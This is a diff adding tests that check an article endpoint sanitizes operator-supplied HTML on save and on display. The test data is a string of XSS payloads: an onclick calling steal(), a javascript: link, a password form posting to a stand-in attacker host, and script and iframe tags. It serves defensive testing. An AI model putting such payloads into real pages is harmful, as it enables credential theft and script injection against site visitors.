@@ -210,6 +210,23 @@ describe('getArticle', () => {
     expect(agreement.data.content).toContain('Vantor电竞用户服务协议');
   });
 
+  // an article is shown as a rich-text view shows HTML: the goods' description rules hold
+  const hostile =
+    '<h2>标题</h2><p onclick="steal()">正文<a href="javascript:x()">链接</a></p><form action="https://evil.example"><input name="pwd"></form>' +
+    '<img src="https://evil.example/t.png"><img src="/media/goods/a.png"><script>alert(1)</script><iframe src="https://evil.example"></iframe>';
+  const cleaned = '<h2>标题</h2><p>正文链接</p><img src="/media/goods/a.png" />';
+
+  it('cleans an operator\'s text when it is saved', async () => {
+    await replaceArticle(t.deps, 1, hostile);
+    expect((await t.deps.db.selectFrom('articles').select('content').where('id', '=', 1).executeTakeFirstOrThrow()).content).toBe(cleaned);
+    expect((await t.call('getArticle', { id: 1 })).data.content).toBe(cleaned);
+  });
+
+  it('cleans a stored text again when it is shown', async () => {
+    await t.deps.db.updateTable('articles').set({ content: hostile }).where('id', '=', 2).execute();
+    expect((await t.call('getArticle', { id: 2 })).data.content).toBe(cleaned);
+  });
+
   it('refuses an id it does not have', async () => {
     expect(await t.call('getArticle', { id: 3 })).toMatchObject({ statusCode: 201, msg: '文章不存在' });
   });
